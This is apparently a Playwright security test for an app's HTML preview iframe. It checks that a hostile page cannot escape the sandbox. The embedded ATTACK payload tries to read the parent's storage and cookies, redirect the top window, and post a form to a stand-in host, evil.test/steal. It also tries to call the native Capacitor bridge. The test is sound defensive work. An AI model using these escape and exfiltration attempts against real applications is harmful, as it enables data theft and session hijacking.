// A hostile page in the app's one preview frame: every way out of the sandbox must fail, and the
// app must be unchanged afterwards. The editor's preview runs the page's scripts (the service's
// review would refuse them before publication), so it is where a page can try the most.
import { expect, test } from "./fixtures";
import { editor, signedInEditor } from "./lineAHelpers";

const ATTACK = `<!doctype html><html><head><title>t</title></head><body><pre id="out"></pre><form id="f" action="https://evil.test/steal" method="post"><input name="x" value="1"></form>
<script>
const out = {};
const attempt = (name, fn) => { try { const v = fn(); out[name] = v === undefined || v === null ? "blocked" : "reached:" + String(v).slice(0, 40); } catch (e) { out[name] = "threw"; } };
attempt("parentDocument", () => window.parent.document.title);
attempt("cookie", () => document.cookie);
attempt("localStorage", () => window.localStorage.length);
attempt("parentStorage", () => window.parent.localStorage.getItem("velmora-native-state-v2"));
attempt("topLocation", () => { window.top.location.href = "https://evil.test/"; return undefined; });
attempt("popup", () => window.open("https://evil.test/"));
attempt("alert", () => { alert("hi"); return undefined; });
attempt("form", () => { document.getElementById("f").submit(); return undefined; });
attempt("parentBridge", () => window.parent.Capacitor.PluginHeaders.length);
attempt("ownBridge", () => window.Capacitor.nativePromise("Preferences", "set", { key: "velmora-attack", value: "1" }));
document.getElementById("out").textContent = JSON.stringify(out);
</script></body></html>`;

test("a page in the preview frame cannot reach the app, its storage, the top window or the shell", async ({
  page,
  request,
  sim,
}) => {
  const dialogs: string[] = [];
  page.on("dialog", (d) => {
    dialogs.push(d.message());
    void d.dismiss();
  });
  const popups: string[] = [];
  page.context().on("page", (p) => popups.push(p.url()));

  await signedInEditor(page, request, "sandbox");
  const appUrl = page.url();
  const stateBefore = await page.evaluate(() => localStorage.getItem("velmora-native-state-v2"));
  await editor(page).fill(ATTACK);
  await page.getByRole("button", { name: "预览效果" }).click();

  const frame = page.frameLocator('iframe[title="HTML 实时预览"]');
  await expect(frame.locator("#out")).not.toBeEmpty();
  const out = JSON.parse((await frame.locator("#out").textContent()) ?? "{}") as Record<string, string>;
  for (const name of [
    "parentDocument",
    "cookie",
    "localStorage",
    "parentStorage",
    "topLocation",
    "parentBridge",
  ]) {
    expect(out[name], name).toBe("threw");
  }
  expect(out.popup).toBe("blocked");
  expect(out.ownBridge, "the shell's bridge answered the frame").not.toMatch(/^reached/);

  // Whatever the attempts claimed, nothing of it landed anywhere.
  await page.waitForTimeout(300);
  expect(page.url()).toBe(appUrl);
  expect(dialogs).toEqual([]);
  expect(popups).toEqual([]);
  expect(sim.kv.has("velmora-attack")).toBe(false);
  // The draft autosave carries the page text (and so the word) into the store; only the key counts.
  expect(sim.calls.some((c) => (c.options as { key?: string } | undefined)?.key === "velmora-attack")).toBe(
    false,
  );
  expect(await page.evaluate(() => localStorage.getItem("velmora-native-state-v2"))).toBe(stateBefore);
  await expect(editor(page)).toHaveValue(ATTACK);
  await expect(frame.locator("#f")).toBeAttached();
});
